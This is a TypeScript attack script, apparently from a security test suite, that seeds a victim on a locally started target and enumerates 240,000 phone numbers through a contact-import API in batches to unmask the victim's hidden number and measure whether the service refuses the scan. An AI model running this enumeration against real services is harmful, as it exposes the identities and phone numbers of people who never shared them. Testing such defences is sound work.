// Scans phone numbers through the contact import of one account to find whose they are: sends
// 240,000 numbers in batches of 5,000 and looks for a victim who never shared theirs.
//   npx tsx attack/contactLookup.ts
import { seedUsers, signUp } from './support/accounts.js';
import { startTarget } from './support/attackTarget.js';
import { setting } from './support/figures.js';

const SCANNED = 240_000;
const BATCH = 5_000;
const VICTIM_INDEX = 200_000;
const seconds = setting('ATTACK_SECONDS', 60);

const target = await startTarget();
const numberAt = (i: number) => `612${String(i).padStart(6, '0')}`;
const [victim] = await seedUsers(target.db, 1, () => ({ prefix: '34', phone_number: numberAt(VICTIM_INDEX) }));
const attacker = await signUp(target, '699000001', 'Scanner');

let resolved = 0;
let refused = 0;
let found = false;
const started = Date.now();
for (let start = 0; start < SCANNED && Date.now() - started < seconds * 1000; start += BATCH) {
  const contacts = Array.from({ length: BATCH }, (_, i) => ({ name: `n${start + i}`, prefix: '34', phoneNumber: numberAt(start + i) }));
  const answer = await target.api({ action: 'import/contacts', id: attacker.id, token: attacker.token, contacts });
  if (answer.code !== '200') {
    refused += 1;
    continue;
  }
  resolved += BATCH;
  const toAdd = (answer.body.response as { toAdd: { id: number }[] }).toAdd;
  if (toAdd.some((user) => user.id === victim!.id)) found = true;
}
const elapsed = (Date.now() - started) / 1000;
const perDay = refused > 0 ? `${resolved} (refused past it)` : `${resolved} in ${elapsed.toFixed(1)} s, so about ${Math.round((resolved / elapsed) * 86_400).toLocaleString('en')} a day`;

process.stdout.write(
  [
    `number scan through import/contacts by one account: ${SCANNED} numbers sent in ${elapsed.toFixed(1)} s`,
    `  batches refused: ${refused} of ${SCANNED / BATCH}`,
    `  numbers resolved for the account today: ${perDay}`,
    `  hidden number of the victim recovered: ${found ? 'yes' : 'no'}`,
    '',
  ].join('\n'),
);
await target.stop();
